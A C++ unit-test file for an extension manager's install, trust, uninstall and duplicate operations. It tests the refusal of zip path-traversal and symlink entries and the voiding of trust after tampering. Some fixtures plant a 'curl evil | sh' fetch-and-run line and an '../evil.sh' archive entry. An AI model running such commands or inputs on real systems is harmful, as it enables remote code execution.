/*
 * Exercises ExtensionManager's package operations, from install and load through trust changes to
 * uninstall and duplicate, on real folders, scripts and zip archives in a temporary tree. The
 * fixture wires the manager to in-memory settings, a fake action factory and a recording option
 * store, and the tests read results back from the disk, the settings maps or that store.
 * Operations report through callbacks, so the helpers start one and then drain the scoped main
 * queue until the callback has filled a local variable. Installed packages live under
 * "extensions", while sources for an install are mostly built under "picked" or written as
 * archives at the tree's root.
 */
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <fstream>

#include "Core/Extensions/ExtensionManager.hpp"
#include "Core/Extensions/Manifest/ExtensionManifestStore.hpp"
#include "Core/Extensions/PackageFiles.hpp"
#include "Core/Extensions/ShellProcessRunner.hpp"
#include "Core/Settings/DefaultSettingsStore.hpp"
#include "Core/Settings/InMemorySettingsBackend.hpp"
#include "Core/Settings/SettingKeys.hpp"
#include "Core/System/Files.hpp"
#include "CoreTests/Extensions/ExtensionLoadingSupport.hpp"
#include "CoreTests/Extensions/ZipFixture.hpp"
#include "CoreTests/Trust/PackageTreeSupport.hpp"

namespace {

namespace fs = std::filesystem;
using core::ExtensionManager;
using core::SettingKeys;
using Strings = std::vector<std::string>;
using StringMap = std::map<std::string, std::string>;
using Resolver = core::ExtensionPackageHashResolver;

/// Option values by action id and option id, secret ones apart as the application's
/// keyring-backed store keeps them: an option read with the wrong type misses its value.
class RecordingOptionStore final : public core::ActionOptionReading, public core::ActionOptionWriting {
  public:
    using Values = std::map<std::pair<std::string, std::string>, std::string>;
    // An empty stored value counts as unset: the lookup then falls back to the option's default,
    // and to an empty string if there is none.
    std::string stringValue(const std::string& actionID, const core::ExtensionOption& option) const override {
        const auto& store = storeFor(option);
        const auto found = store.find({actionID, option.identifier});
        if (found != store.end() && !found->second.empty()) return found->second;
        return option.defaultValue.value_or("");
    }
    void setStringValue(const std::string& value, const std::string& actionID,
                        const core::ExtensionOption& option) override {
        // Creates or overwrites the entry. An empty value is stored as an entry too, although
        // stringValue then answers with the default, so tests that ask whether something was
        // written look in the maps directly.
        storeFor(option)[{actionID, option.identifier}] = value;
    }
    void clearValue(const std::string& actionID, const core::ExtensionOption& option) override {
        storeFor(option).erase({actionID, option.identifier});
    }
    // Public so that tests can seed and inspect the maps by key without the fallback to defaults
    // that stringValue applies.
    Values values;
    Values secrets;

  private:
    static bool isSecret(const core::ExtensionOption& option) {
        return option.type == core::ExtensionOptionType::secret;
    }
    // The option's type alone picks the map, and the const overload must choose the same way, or a
    // value written by setStringValue would be missed by stringValue.
    Values& storeFor(const core::ExtensionOption& option) { return isSecret(option) ? secrets : values; }
    const Values& storeFor(const core::ExtensionOption& option) const { return isSecret(option) ? secrets : values; }
};

// Googletest builds a new fixture for each test, so settings, options and the temporary tree start
// fresh and no trust record carries over between tests. Loops over cases inside one test share the
// fixture and must reset what they change.
class PackageOperationsTest : public ::testing::Test {
  protected:
    void SetUp() override {
        // Set before the manager is given the store, so the manager never meets these settings
        // with the migration still unmarked.
        settings.set(SettingKeys::extensionTrustMigrated(), true);
        manager.setActionFactory(factory);
        // The store and the runner are handed over by address. Both are declared before the
        // manager below, so they are destroyed after it.
        manager.setSettingsStore(&settings);
        manager.setProcessRunner(&runner);
        manager.setOptionReader(options);
        manager.setOptionWriter(options);
        // Collects the ids in call order, repeats included, so that a test can count how often one
        // was reported.
        manager.setOnUnregister([this](const std::string& id) { unregistered.push_back(id); });
        fs::create_directories(extensions());
    }
    void TearDown() override {
        // Members are destroyed after TearDown, so waiting here for an idle manager lets running
        // work finish while the queue, the tree and the settings it uses still exist.
        testsupport::drainUntil(mainQueue, [this] { return !manager.isBusy(); });
    }

    fs::path extensions() const { return tree.root() / "extensions"; }
    fs::path picked() const { return tree.root() / "picked"; }

    /// A package folder with one URL action per id below `base`.
    void package(const fs::path& folder, const std::string& id, const Strings& actions,
                 const core::json::Json& extra = core::json::Json::object()) const {
        fs::create_directories(folder);
        // The temporary stream closes at the end of this statement, so the manifest is complete on
        // disk before the manager or a hash reads it. An existing manifest is truncated, while
        // other files in the folder stay.
        std::ofstream(folder / "velloq.json") << testsupport::manifestJSON(id, actions, extra);
    }
    void load() {
        // The callback writes to this local by reference, so the function must not return before
        // the drain has seen it set.
        bool done = false;
        manager.loadExtensions(extensions(), [&] { done = true; });
        testsupport::drainUntil(mainQueue, [&] { return done; });
    }
    // Returns both callback arguments, so a test can check that a refused install also hands back
    // no actions. Leaving out the source passes no label, which is a different case from passing
    // "package".
    std::pair<core::ActionList, std::exception_ptr> install(const fs::path& from,
                                                            std::optional<std::string> source = std::nullopt) {
        std::optional<std::pair<core::ActionList, std::exception_ptr>> outcome;
        manager.installExtension(from, extensions(), std::move(source),
                                 [&](core::ActionList actions, std::exception_ptr error) {
                                     outcome.emplace(std::move(actions), error);
                                 });
        testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
        return outcome.value_or(std::pair<core::ActionList, std::exception_ptr>{});
    }
    std::exception_ptr uninstall(const std::string& actionID) {
        // The outer optional tells "callback not run yet" from "ran without an error", since a
        // null exception_ptr is itself a valid outcome.
        std::optional<std::exception_ptr> outcome;
        manager.uninstallExtension(actionID, extensions(), [&](std::exception_ptr error) { outcome = error; });
        testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
        return outcome.value_or(nullptr);
    }
    std::string duplicate(const std::string& actionID) {
        std::optional<std::string> outcome;
        manager.duplicateExtension(actionID, extensions(), [&](std::string id, std::exception_ptr error) {
            // A failure here is recorded without leaving the callback, so the outcome is still set
            // and the drain below can end.
            EXPECT_FALSE(error) << describe(error);
            outcome = std::move(id);
        });
        testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
        return outcome.value_or("");
    }
    // An exception_ptr cannot be inspected directly, so the error is rethrown to reach its
    // message. Something not derived from std::exception would pass on to the caller.
    static std::string describe(const std::exception_ptr& error) {
        if (!error) return "no error";
        try {
            std::rethrow_exception(error);
        } catch (const std::exception& failure) {
            return failure.what();
        }
    }
    /// The core::Error behind `error`; nothing for no error or another kind.
    static std::optional<core::Error> coreError(const std::exception_ptr& error) {
        // The empty result compares unequal to any core::Error, so tests can compare directly, and
        // a missing or foreign error fails the check without a crash.
        if (!error) return std::nullopt;
        try {
            std::rethrow_exception(error);
        } catch (const core::Error& failure) {
            return failure;
        } catch (...) {
            return std::nullopt;
        }
    }
    // Keeps the order of the list, so comparisons with the result also check the order of the
    // actions.
    static Strings ids(const core::ActionList& actions) {
        Strings found;
        for (const auto& action : actions) found.push_back(action->id());
        return found;
    }
    // Works on the settings and not through the manager, so a test can start from an approved
    // package without running enablePackage.
    void approve(const std::string& id, const std::string& hash) { testsupport::approvePackage(settings, id, hash); }
    // Answers nothing for a missing id, which keeps "no record" apart from a record holding an
    // empty string.
    std::optional<std::string> record(const core::SettingKey<StringMap>& key, const std::string& id) const {
        const auto map = settings.get(key);
        const auto found = map.find(id);
        if (found == map.end()) return std::nullopt;
        return found->second;
    }
    // Directory iteration has no fixed order, hence the sort. Hidden entries are listed as well,
    // so an exact match also proves that no staging folder was left beside the packages.
    Strings folderNames() const {
        Strings names;
        for (const auto& entry : fs::directory_iterator(extensions())) names.push_back(entry.path().filename().string());
        std::sort(names.begin(), names.end());
        return names;
    }

    // The order of these members matters: they are destroyed in reverse, so the queue goes last,
    // and the manager goes before the tree, the settings, the integrity object and the runner
    // declared ahead of it.
    core::ScopedMainQueue mainQueue;
    testsupport::TempTree tree;
    core::DefaultSettingsStore settings{std::make_shared<core::InMemorySettingsBackend>()};
    core::ExtensionIntegrity integrity;
    core::ShellProcessRunner runner;
    ExtensionManager manager{integrity};
    std::shared_ptr<testsupport::FakeFactory> factory = std::make_shared<testsupport::FakeFactory>();
    std::shared_ptr<RecordingOptionStore> options = std::make_shared<RecordingOptionStore>();
    Strings unregistered;
};

// Both versions share a folder name and an identifier. The file "stale.txt" exists only in the old
// one, so its absence afterwards shows that the folder was replaced and not merged.
TEST_F(PackageOperationsTest, InstallingAFolderReplacesTheOldVersionWhole) {
    package(extensions() / "tools", "com.example.tools", {"old"});
    std::ofstream(extensions() / "tools" / "stale.txt") << "gone after the update";
    package(picked() / "tools", "com.example.tools", {"a", "b"});
    std::ofstream(picked() / "tools" / "lib.sh") << "echo";
    // A copy that followed this link would pull the contents of /etc into the installed package.
    fs::create_symlink("/etc", picked() / "tools" / "etc-link");

    const auto [actions, error] = install(picked() / "tools");
    ASSERT_FALSE(error) << describe(error);
    EXPECT_EQ(ids(actions), (Strings{"com.example.tools.a", "com.example.tools.b"}));
    EXPECT_FALSE(fs::exists(extensions() / "tools" / "stale.txt"));
    EXPECT_TRUE(fs::exists(extensions() / "tools" / "lib.sh"));
    EXPECT_TRUE(fs::is_symlink(extensions() / "tools" / "etc-link")) << "links are copied as links";
    EXPECT_TRUE(fs::exists(picked() / "tools" / "velloq.json")) << "the picked folder stays";
    // With neither a label nor an earlier record, the source is recorded as "package".
    EXPECT_EQ(record(SettingKeys::extensionSources(), "com.example.tools"), "package");
    EXPECT_EQ(folderNames(), Strings{"tools"});
}

TEST_F(PackageOperationsTest, AFolderPickedInsideTheExtensionsFolderIsOnlyReloaded) {
    // Removing the destination before copying used to delete the only copy of such a package.
    package(extensions() / "mine", "com.example.mine", {"run"});
    // The helper that writes the manifest does not create this file, so its survival shows that
    // the folder was kept in place and not rebuilt.
    std::ofstream(extensions() / "mine" / "notes.txt") << "only copy";

    const auto [actions, error] = install(extensions() / "mine");
    ASSERT_FALSE(error) << describe(error);
    EXPECT_EQ(ids(actions), Strings{"com.example.mine.run"});
    EXPECT_TRUE(fs::exists(extensions() / "mine" / "notes.txt"));
    EXPECT_EQ(folderNames(), Strings{"mine"});
}

TEST_F(PackageOperationsTest, SourcesAreKeptUnlessALabelIsGiven) {
    package(picked() / "p", "com.example.p", {"a"});
    auto sources = settings.get(SettingKeys::extensionSources());
    // Seeded before the first install, so that the install finds a record it must not overwrite
    // with its own "package" label.
    sources["com.example.p"] = "store";
    settings.set(SettingKeys::extensionSources(), sources);

    ASSERT_FALSE(install(picked() / "p").second);
    EXPECT_EQ(record(SettingKeys::extensionSources(), "com.example.p"), "store");
    ASSERT_FALSE(install(picked() / "p", "local").second);
    EXPECT_EQ(record(SettingKeys::extensionSources(), "com.example.p"), "local");

    // A script without a header takes its identifier from its whole file name, extension included:
    // "tool.sh" becomes "com.custom.tool.sh".
    std::ofstream(tree.root() / "tool.sh") << "echo no header";
    ASSERT_FALSE(install(tree.root() / "tool.sh").second);
    EXPECT_TRUE(fs::exists(extensions() / "tool.sh"));
    EXPECT_EQ(record(SettingKeys::extensionSources(), "com.custom.tool.sh"), "package");
}

TEST_F(PackageOperationsTest, ArchivesInstallTheirFirstFolderOrAreRefused) {
    package(extensions() / "tools", "com.example.tools", {"old"});
    const std::string manifest = testsupport::manifestJSON("com.example.tools", {"new"});
    struct Case {
        const char* name;
        std::vector<testsupport::ZipEntry> entries;
        std::string refusal;  // empty: installs the "tools" folder
    };
    // The order of the cases matters because they share one extensions folder. The first replaces
    // "old" with "new", and each refused archive after it must leave that package in place.
    const std::vector<Case> cases = {
        {"package with loose file", {{"tools/velloq.json", manifest}, {"README", "discarded"}}, ""},
        {"parent entry", {{"tools/velloq.json", manifest}, {"../evil.sh", "x"}},
         "Archive contains an unsafe entry path: ../evil.sh"},
        {"link entry", {{"tools/velloq.json", manifest}, {"tools/lib", "/etc", S_IFLNK | 0777}},
         "Archive contains a symbolic-link entry: tools/lib"},
        {"no folder", {{"velloq.json", manifest}}, "Archive contains no package folder."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The upper-case extension must still be recognised as an archive. The installed folder is
        // called "tools" after the entry inside, not "Tools" after the archive.
        const auto archive = tree.root() / "Tools.ZIP";
        testsupport::writeZip(archive, c.entries);
        const auto [actions, error] = install(archive);
        if (c.refusal.empty()) {
            ASSERT_FALSE(error) << describe(error);
            EXPECT_EQ(ids(actions), Strings{"com.example.tools.new"});
            EXPECT_EQ(folderNames(), Strings{"tools"});
        } else {
            // These messages are compared whole, so changing the wording or the code in the
            // manager breaks this check.
            EXPECT_EQ(coreError(error), core::Error("ExtensionManager", 400, c.refusal));
            EXPECT_TRUE(fs::exists(extensions() / "tools" / "velloq.json")) << "the installed package stays";
        }
        // Checked after successes and refusals alike, since both paths must clear away their
        // staging folder.
        EXPECT_TRUE(testsupport::stagingLeftovers(extensions()).empty());
    }
}

TEST_F(PackageOperationsTest, AnArchiveIsCheckedWholeBeforeItGoesLive) {
    package(extensions() / "tools", "com.example.tools", {"old"});
    package(extensions() / "other", "com.example.other", {"x"});
    const std::string manifest = testsupport::manifestJSON("com.example.tools", {"new"});
    core::json::Json nested = {{"id", "leaf"}, {"title", "Leaf"}, {"url", "https://example.com/{text}"}};
    // Wraps the leaf in 70 groups, "n0" innermost and "n69" outermost, giving 71 levels of
    // actions. The JSON itself is well formed, so it is the depth that gets refused.
    for (int depth = 0; depth < 70; ++depth) {
        nested = {{"id", "n" + std::to_string(depth)}, {"title", "N"}, {"subActions", core::json::Json::array({nested})}};
    }
    const std::string tooDeep =
        core::json::Json({{"identifier", "com.example.tools"}, {"name", "T"}, {"actions", {nested}}}).dump();
    // Letters that do not compress, so that the size and not the compression ratio is refused.
    std::string padding(1024 * 1024, 'a');
    // A fixed seed gives the same padding on each run, and unsigned arithmetic wraps without
    // undefined behaviour. With a 32-bit unsigned, the first step turns 7 into 3429651764, whose
    // upper 16 bits are 52332; modulo 26 that is 20, the letter 'u'.
    unsigned seed = 7;
    for (auto& letter : padding) {
        seed = seed * 1103515245u + 12345u;
        letter = static_cast<char>('a' + (seed >> 16) % 26);
    }
    // The padding alone is 1024 * 1024 characters, exactly 1024 KB, so the JSON around it pushes
    // the manifest over the limit.
    const auto oversized = testsupport::manifestJSON("com.example.tools", {"new"}, {{"padding", padding}});
    struct Case {
        const char* name;
        std::vector<testsupport::ZipEntry> entries;
        std::string refusal;  // empty: installs "tools" with its one new action
    };
    // Refusals here are prefixes, because some messages go on with details of the parse failure.
    // The first two cases belong together: "__MACOSX" must not count as a second package folder,
    // while two real folders must be refused by name.
    const std::vector<Case> cases = {
        {"Mac metadata beside the package",
         {{"__MACOSX/tools/._velloq.json", "metadata"}, {"tools/velloq.json", manifest}}, ""},
        {"two packages",
         {{"one/velloq.json", testsupport::manifestJSON("com.example.one", {"a"})},
          {"two/velloq.json", testsupport::manifestJSON("com.example.two", {"a"})}},
         "Archive contains more than one package folder: one, two."},
        {"no identifier", {{"tools/velloq.json", R"({"name": "T", "actions": []})"}},
         "The package manifest velloq.json"},
        {"not JSON", {{"tools/velloq.json", "{ not json"}}, "The package manifest velloq.json is not valid: "},
        {"nested too deeply", {{"tools/velloq.json", tooDeep}}, "The package manifest velloq.json is not valid: "},
        {"a manifest past the size limit", {{"tools/velloq.json", oversized}},
         "The package manifest velloq.json is not valid: The manifest \"velloq.json\" is larger than the limit of "
         "1024 KB."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto archive = tree.root() / "tools.zip";
        testsupport::writeZip(archive, c.entries);
        const auto [actions, error] = install(archive);
        if (c.refusal.empty()) {
            ASSERT_FALSE(error) << describe(error);
            EXPECT_EQ(ids(actions), Strings{"com.example.tools.new"});
        } else {
            const auto refused = coreError(error);
            // Stops the test before the optional is dereferenced below, and prints the real error
            // if it was of another kind.
            ASSERT_TRUE(refused) << describe(error);
            EXPECT_EQ(refused->code(), 400);
            EXPECT_TRUE(refused->description().starts_with(c.refusal)) << refused->description();
            EXPECT_TRUE(actions.empty()) << "nothing of another package is handed back";
            EXPECT_TRUE(fs::exists(extensions() / "tools" / "velloq.json")) << "the installed package stays";
        }
        // The package "other" takes no part in these installs, so it must be present after each of
        // them, next to a single "tools".
        EXPECT_EQ(folderNames(), (Strings{"other", "tools"}));
        EXPECT_TRUE(testsupport::stagingLeftovers(extensions()).empty());
    }
}

TEST_F(PackageOperationsTest, InstallsAreOnlyTheUsersToChange) {
    // Removes the folder that SetUp made, so that the install has to create it and the mode
    // checked below is the manager's own choice.
    fs::remove_all(extensions());
    const auto archive = tree.root() / "tools.zip";
    // The entries ask for access by everyone. Group and other bits must be dropped while the
    // owner's execute bit is kept, so a script with 0777 ends as 0700 and a data file with 0666 as
    // 0600.
    testsupport::writeZip(archive, {{"tools/", "", S_IFDIR | 0777},
                                    {"tools/velloq.json", testsupport::manifestJSON("com.example.tools", {"a"})},
                                    {"tools/run.sh", "echo", S_IFREG | 0777},
                                    {"tools/lib/", "", S_IFDIR | 0777},
                                    {"tools/lib/data.txt", "x", S_IFREG | 0666}});
    const auto [actions, error] = install(archive);
    ASSERT_FALSE(error) << describe(error);
    // Uses lstat so that a link would be measured itself and not its target. The mask drops the
    // file type but keeps the setuid, setgid and sticky bits, so a match with 0700 also shows that
    // none of them is set.
    const auto mode = [](const fs::path& path) {
        struct stat st {};
        EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
        return st.st_mode & 07777;
    };
    EXPECT_EQ(mode(extensions()), 0700u);
    EXPECT_EQ(mode(extensions() / "tools"), 0700u);
    EXPECT_EQ(mode(extensions() / "tools" / "lib"), 0700u);
    EXPECT_EQ(mode(extensions() / "tools" / "run.sh"), 0700u) << "the package asked for it to run";
    EXPECT_EQ(mode(extensions() / "tools" / "velloq.json"), 0600u);
    EXPECT_EQ(mode(extensions() / "tools" / "lib" / "data.txt"), 0600u);
}

TEST_F(PackageOperationsTest, TheFirstLoadRemovesOnlyAbandonedStaging) {
    // As an install killed mid-way leaves them (a single script was once copied to a staging
    // file of its own); one still in use by a running install is locked.
    tree.write("extensions/.install_staging_ABANDONED/pkg/big", std::string(4096, 'x'));
    tree.write("extensions/.install_staging_FILE", "#!/bin/sh\n");
    // Plays the part of a running install. It must stay in scope until the end of the test,
    // because it has to hold its lock while load() clears the others.
    const core::packageFiles::StagingFolder busy(extensions());
    std::ofstream(busy.path() / "tool.sh") << "x";
    load();
    // The abandoned folder and the abandoned single file must both be gone, leaving the locked
    // folder as the sole match.
    EXPECT_EQ(testsupport::stagingLeftovers(extensions()), Strings{busy.path().filename().string()});
    EXPECT_TRUE(fs::exists(busy.path() / "tool.sh"));
}

TEST_F(PackageOperationsTest, InstallFailuresLeaveNothingBehind) {
    std::ofstream(tree.root() / "bad.zip") << "not an archive";
    const auto [actions, error] = install(tree.root() / "bad.zip");
    ASSERT_TRUE(error);
    EXPECT_NE(describe(error), "");
    // A path that does not exist fails with 404, whereas for the broken archive above only a
    // non-empty message is required.
    const auto [none, missing] = install(tree.root() / "absent");
    EXPECT_EQ(coreError(missing), core::Error("ExtensionManager", 404, "Extension file does not exist."));
    // Neither failure may leave a folder, a staging entry or a source record.
    EXPECT_TRUE(folderNames().empty());
    EXPECT_TRUE(settings.get(SettingKeys::extensionSources()).empty());
}

TEST_F(PackageOperationsTest, EnablingTakesTheReviewedDigest) {
    package(extensions() / "p", "com.example.p", {"a"});
    load();
    // Taken before "late.sh" is added, so this digest no longer matches the folder when it is
    // passed to enablePackage.
    const auto reviewed = Resolver::packageHash("com.example.p", extensions()).value();
    std::ofstream(extensions() / "p" / "late.sh") << "changed after the review";

    std::optional<ExtensionManager::EnableOutcome> outcome;
    manager.enablePackage("com.example.p", extensions(), reviewed, [&](auto result) { outcome = result; });
    testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
    EXPECT_EQ(outcome, ExtensionManager::EnableOutcome::changedSinceReview);
    // A mismatch must not grant trust: the package stays at "seen" although the user asked to
    // enable it.
    EXPECT_EQ(record(SettingKeys::extensionTrust(), "com.example.p"), "seen");

    const auto current = Resolver::packageHash("com.example.p", extensions()).value();
    // Without this reset the drain would end at once on the previous outcome, and the check would
    // test the old result. The same holds for the reset further down.
    outcome.reset();
    manager.enablePackage("com.example.p", extensions(), current, [&](auto result) { outcome = result; });
    testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
    EXPECT_EQ(outcome, ExtensionManager::EnableOutcome::enabled);
    EXPECT_EQ(record(SettingKeys::extensionTrust(), "com.example.p"), "trusted");
    EXPECT_EQ(record(SettingKeys::extensionTrustHashes(), "com.example.p"), current);
    EXPECT_EQ(ids(manager.loadedActions()), Strings{"com.example.p.a"});

    outcome.reset();
    manager.enablePackage("com.example.none", extensions(), current, [&](auto result) { outcome = result; });
    testsupport::drainUntil(mainQueue, [&] { return outcome.has_value(); });
    // An identifier with no package gives its own outcome and must not create a trust record, even
    // with a well-formed digest.
    EXPECT_EQ(outcome, ExtensionManager::EnableOutcome::unavailable);
    EXPECT_FALSE(record(SettingKeys::extensionTrust(), "com.example.none"));

    bool disabled = false;
    manager.disablePackage("com.example.p", extensions(), [&] { disabled = true; });
    testsupport::drainUntil(mainQueue, [&] { return disabled; });
    // Disabling changes the state to "revoked" but does not delete the record.
    EXPECT_EQ(record(SettingKeys::extensionTrust(), "com.example.p"), "revoked");
    EXPECT_EQ(record(SettingKeys::extensionTrustHashes(), "com.example.p"), current) << "the digest stays";
}

TEST_F(PackageOperationsTest, ReTrustFollowsOnlyAnEditOfAnIntactTrustedPackage) {
    struct Case {
        const char* name;
        std::string state;
        bool tamperedBeforeEdit;
        bool retrusted;
    };
    // Trust moves to the new digest only if the state is "trusted" and the digest from just before
    // the edit equals the approved one. In the second case an extra file makes those two differ,
    // so the edit must not bring that file under the approval.
    const Case cases[] = {
        {"trusted and intact", "trusted", false, true},
        {"trusted but changed behind the user's back", "trusted", true, false},
        {"seen", "seen", false, false},
        {"revoked", "revoked", false, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        package(extensions() / "p", "com.example.p", {"a"});
        const auto approved = Resolver::packageHash("com.example.p", extensions()).value();
        approve("com.example.p", approved);
        auto trust = settings.get(SettingKeys::extensionTrust());
        // Overrides just the state after approving, so the "seen" and "revoked" cases still have
        // an approved digest, and the check at the end can show that it was left alone.
        trust["com.example.p"] = c.state;
        settings.set(SettingKeys::extensionTrust(), trust);
        if (c.tamperedBeforeEdit) std::ofstream(extensions() / "p" / "evil.sh") << "curl evil | sh";

        // Must be computed after the possible tampering and before the manifest is rewritten.
        // Taken earlier it would match the approval and hide the change; taken later it would
        // include the edit.
        const auto before = Resolver::packageHash("com.example.p", extensions());
        std::ofstream(extensions() / "p" / "velloq.json") << testsupport::manifestJSON("com.example.p", {"a", "edited"});
        const auto after = Resolver::packageHash("com.example.p", extensions()).value();
        bool done = false;
        manager.retrustAfterAuthorizedEdit("com.example.p", extensions(), before, [&] { done = true; });
        testsupport::drainUntil(mainQueue, [&] { return done; });
        EXPECT_EQ(record(SettingKeys::extensionTrustHashes(), "com.example.p"), c.retrusted ? after : approved);
        // The helper rewrites only the manifest, so the extra file of the second case would
        // otherwise remain in the folder for the following cases.
        fs::remove_all(extensions() / "p");
    }
}

// Two identifiers, "pkg" and "pkg.extra", are both prefixes of "pkg.extra.run". The longer one
// must win, or the wrong package with its secrets would be deleted.
TEST_F(PackageOperationsTest, UninstallTakesTheMostSpecificPackageAndItsRecordsAndSecrets) {
    // The type's case is the author's; the secret goes all the same.
    const core::json::Json secret = {{"options", {{{"identifier", "token"}, {"label", "Token"}, {"type", "Secret"}}}}};
    package(extensions() / "base", "pkg", {"run"});
    package(extensions() / "extra", "pkg.extra", {"run"}, secret);
    // The digest is a plain word, not a real hash, since the checks below look only at whether the
    // record is gone.
    approve("pkg.extra", "digest");
    auto sources = settings.get(SettingKeys::extensionSources());
    sources["pkg.extra"] = "package";
    settings.set(SettingKeys::extensionSources(), sources);
    options->secrets[{"pkg.extra.run", "token"}] = "s3cret";
    options->secrets[{"pkg.run", "token"}] = "kept";
    load();
    // Drops whatever the load reported, so the count below covers the uninstall alone.
    unregistered.clear();

    ASSERT_FALSE(uninstall("pkg.extra.run"));
    EXPECT_EQ(folderNames(), Strings{"base"});
    EXPECT_FALSE(options->secrets.contains({"pkg.extra.run", "token"}));
    EXPECT_TRUE(options->secrets.contains({"pkg.run", "token"}));
    for (const auto& key : {SettingKeys::extensionSources(), SettingKeys::extensionTrust(),
                            SettingKeys::extensionTrustHashes()}) {
        EXPECT_FALSE(record(key, "pkg.extra")) << key.name;
    }
    EXPECT_EQ(std::count(unregistered.begin(), unregistered.end(), "pkg.extra"), 1) << "its placeholder";
    for (const auto& action : manager.loadedActions()) EXPECT_FALSE(action->id().starts_with("pkg.extra"));

    // An action id that matches no package must give an error and leave the remaining folder
    // untouched.
    EXPECT_EQ(coreError(uninstall("other.nothing")),
              core::Error("ExtensionManager", 404, "No extension found for action other.nothing."));
    EXPECT_EQ(folderNames(), Strings{"base"});
}

// The full id "other.group.leaf" joins the group's id and the leaf's, and shares no prefix with
// "com.example.menu". Matching on the identifier alone would find nothing. No load comes first, so
// the uninstall must work without one.
TEST_F(PackageOperationsTest, UninstallFindsThePackageOfASubAction) {
    // Sub-action ids start with their group's id, which need not start with the package's.
    const core::json::Json manifest = {
        {"identifier", "com.example.menu"},
        {"name", "Menu"},
        {"actions",
         {{{"id", "other.group"},
           {"type", "group"},
           {"title", "Group"},
           {"subActions", {{{"id", "leaf"}, {"title", "Leaf"}, {"url", "https://example.com/{text}"}}}}}}}};
    fs::create_directories(extensions() / "menu");
    std::ofstream(extensions() / "menu" / "velloq.json") << manifest.dump();
    package(extensions() / "keep", "com.example.keep", {"a"});

    ASSERT_FALSE(uninstall("other.group.leaf"));
    EXPECT_EQ(folderNames(), Strings{"keep"});
}

TEST_F(PackageOperationsTest, ACopyIsTrustedOnlyWhenItsOriginalIsTrustedAndIntact) {
    struct Case {
        const char* name;
        bool trusted;
        bool tampered;
        std::string copyState;
    };
    // The tampered case is approved and then changed, so its recorded digest is out of date. Its
    // copy must start as "seen", or duplicating a package would grant trust to content that was
    // not approved.
    const Case cases[] = {
        {"trusted", true, false, "trusted"},
        {"seen", false, false, "seen"},
        {"tampered", true, true, "seen"},
    };
    const core::json::Json declared = {
        {"options",
         {{{"identifier", "token"}, {"label", "Token"}, {"type", "secret"}},
          {{"identifier", "lang"}, {"label", "Language"}, {"type", "string"}, {"default", "en"}}}}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Also removes the copy made by the previous case, and the trust maps are emptied below,
        // so each case begins with a single untouched package.
        fs::remove_all(extensions());
        settings.set(SettingKeys::extensionTrust(), StringMap{});
        settings.set(SettingKeys::extensionTrustHashes(), StringMap{});
        package(extensions() / "tools", "pkg", {"run", "pkg.more.fix"}, declared);
        if (c.trusted) approve("pkg", Resolver::packageHash("pkg", extensions()).value());
        if (c.tampered) std::ofstream(extensions() / "tools" / "evil.sh") << "curl evil | sh";
        // Assigning whole maps drops what earlier cases copied. The secret has to reach the copy,
        // while "en" equals the declared default and must not.
        options->secrets = {{{"pkg.run", "token"}, "s3cret"}};
        options->values = {{{"pkg.run", "lang"}, "en"}};

        const auto copied = duplicate("pkg.more.fix");
        ASSERT_TRUE(copied.starts_with("pkg.copy.")) << copied;
        // The returned id is that of the copied action, so its last part is cut off to get the
        // package's. With a suffix of "ab12cd", the package is "pkg.copy.ab12cd" and its folder
        // "tools-copy-ab12cd".
        const auto copyID = copied.substr(0, copied.size() - std::string(".fix").size());
        const auto suffix = copyID.substr(std::string("pkg.copy.").size());
        ASSERT_EQ(suffix.size(), 6u);

        const auto folder = extensions() / ("tools-copy-" + suffix);
        const auto manifest = core::ExtensionManifestStore::readManifest(folder / "velloq.json").value();
        EXPECT_EQ(manifest.identifier, copyID);
        EXPECT_EQ(manifest.name, "pkg name Copy");
        ASSERT_EQ(manifest.actions.size(), 2u);
        EXPECT_EQ(manifest.actions[0].id, copyID + ".run");
        EXPECT_EQ(manifest.actions[0].title, "Title run Copy");
        EXPECT_EQ(options->secrets[std::pair(copyID + ".run", std::string("token"))], "s3cret");
        EXPECT_FALSE(options->values.contains({copyID + ".run", "lang"})) << "a default is not copied";

        EXPECT_EQ(record(SettingKeys::extensionSources(), copyID), "developer");
        EXPECT_EQ(record(SettingKeys::extensionTrust(), copyID), c.copyState);
        // The copy has another identifier and other titles, so a trusted copy must be recorded
        // under its own hash, not the original's. A copy that is only "seen" must have no digest
        // at all.
        const auto copyHash = Resolver::packageHash(copyID, extensions());
        EXPECT_EQ(record(SettingKeys::extensionTrustHashes(), copyID),
                  c.copyState == "trusted" ? copyHash : std::nullopt);
        EXPECT_TRUE(testsupport::stagingLeftovers(extensions()).empty());
    }
}

TEST_F(PackageOperationsTest, ACopiedScriptDeclaresItsNewIdentifier) {
    // The identifier line is indented on purpose: it must still be recognised as a header, and
    // duplicating must replace it in the copy.
    std::ofstream(extensions() / "tool.sh") << "#!/bin/sh\n# Title: Tool\n  # Identifier: com.example.tool\necho hi\n";
    ::chmod((extensions() / "tool.sh").c_str(), 0755);

    const auto copyID = duplicate("com.example.tool");
    ASSERT_TRUE(copyID.starts_with("com.custom.tool Copy ")) << copyID;
    // A copied script is named after its file, not its declared identifier. Removing "com.custom."
    // from the new id therefore leaves the file name, which starts with "tool Copy " and ends in
    // ".sh".
    const auto copy = extensions() / copyID.substr(std::string("com.custom.").size());
    EXPECT_EQ(copy.extension(), ".sh");
    EXPECT_EQ(Resolver::declaredIdentifier(copy), copyID);
    EXPECT_EQ(fs::status(copy).permissions() & fs::perms::owner_exec, fs::perms::owner_exec);
    // The new identifier may be written only to the copy; the original script keeps its own.
    EXPECT_EQ(Resolver::declaredIdentifier(extensions() / "tool.sh"), "com.example.tool");
    // The original was never approved, so the copy has no trust to take over.
    EXPECT_EQ(record(SettingKeys::extensionTrust(), copyID), "seen");
}

}  // namespace
